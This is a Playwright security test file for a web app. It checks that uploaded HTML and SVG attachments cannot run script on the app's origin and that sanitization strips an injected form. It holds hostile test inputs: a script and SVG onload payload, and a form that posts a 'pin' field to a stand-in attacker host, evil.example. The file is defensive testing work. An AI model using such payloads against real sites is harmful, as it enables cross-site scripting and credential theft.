// A member uploads an HTML page (and an SVG) as an attachment and sends a colleague its address on
// the app's own origin: opened, framed or embedded, it runs no script with the session there.
import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { signInByLabels } from './support/login-dialog';
import { goTo } from './support/screens';
import { putLayouts } from './support/layouts';

const DOC = 'e2e-hostile-attachment';
/** What the uploaded files try: leave a mark in the app origin's storage and in the opener. */
const PAYLOAD = "<script>try{localStorage.setItem('hostile','ran');}catch(e){} try{top.__hostile='ran';}catch(e){}</script>";
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="localStorage.setItem('hostile','svg')">${PAYLOAD.replace(/<\/?script>/g, '')}</svg>`;

async function marks(page: Page): Promise<unknown[]> {
  return page.evaluate(() => [localStorage.getItem('hostile'), (window as unknown as { __hostile?: unknown }).__hostile ?? null]);
}

test('an uploaded HTML or SVG attachment runs no script on the app\'s origin', async ({ page, demo }) => {
  const home = await page.goto('/');
  // The app's own policy comes as a header too, with what a meta tag cannot say.
  const policy = home?.headers()['content-security-policy'] ?? '';
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("frame-ancestors 'none'");

  const signIn = await page.request.post('/db/_session', { form: { name: demo.demoUser.id, password: demo.demoUser.pass } });
  expect(signIn.ok()).toBe(true);
  const base = `/db/${demo.companyDb}/${DOC}`;
  const created = await page.request.put(base, { data: { type: 'file' } });
  let rev = ((await created.json()) as { rev: string }).rev;
  for (const [name, type, body] of [['page.html', 'text/html', PAYLOAD], ['image.svg', 'image/svg+xml', SVG]] as const) {
    const put = await page.request.put(`${base}/${name}?rev=${rev}`, { headers: { 'content-type': type }, data: body });
    expect(put.status()).toBe(201);
    rev = ((await put.json()) as { rev: string }).rev;
    const served = await page.request.get(`${base}/${name}`);
    expect(served.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
    expect(served.headers()['x-content-type-options']).toBe('nosniff');
    expect(served.headers()['content-disposition']).toBe('attachment');
  }

  // Framed and embedded in a page of the app's origin.
  await page.evaluate((at) => {
    for (const name of ['page.html', 'image.svg']) {
      const frame = document.createElement('iframe');
      frame.src = `${at}/${name}`;
      document.body.append(frame);
      const embed = document.createElement('object');
      embed.data = `${at}/${name}`;
      document.body.append(embed);
      const img = document.createElement('img');
      img.src = `${at}/image.svg`;
      document.body.append(img);
    }
  }, base);
  await page.waitForTimeout(1500);
  expect(await marks(page)).toEqual([null, null]);

  // Opened on its own: a download, never a page of the app's origin.
  const opened = await page.context().newPage();
  const download = opened.waitForEvent('download');
  await opened.goto(`${base}/page.html`).catch(() => undefined);
  expect((await download).suggestedFilename()).toBeTruthy();
  await opened.close();
  expect(await marks(page)).toEqual([null, null]);
});

test('a layout text shown as HTML loses its form in the browser: what is typed there can be posted nowhere', async ({ page, demo, docServerUrl }) => {
  const text = '<b>Nota</b><form action="https://evil.example/steal" method="post"><input name="pin" class="stolen-pin"><button>Enviar</button></form>';
  await putLayouts(docServerUrl, demo.companyDb, [
    { _id: 'appcontent::crm.hostileform.index', type: 'static-container', title: 'Form', items: { text: { type: 'paragraph', text } } },
  ]);
  await signInByLabels(page, demo);
  await goTo(page, '/crm/hostileform/');
  // DOMPurify serves the browser (the unit tests' DOM takes the allow-list copy): its own set-up drops the form.
  const paragraph = page.locator('main#content p.paragraph');
  await expect(paragraph.locator('b')).toHaveText('Nota', { timeout: 30_000 });
  await expect(page.locator('main#content form')).toHaveCount(0);
  await expect(paragraph.locator('input.stolen-pin')).toHaveCount(1);
});
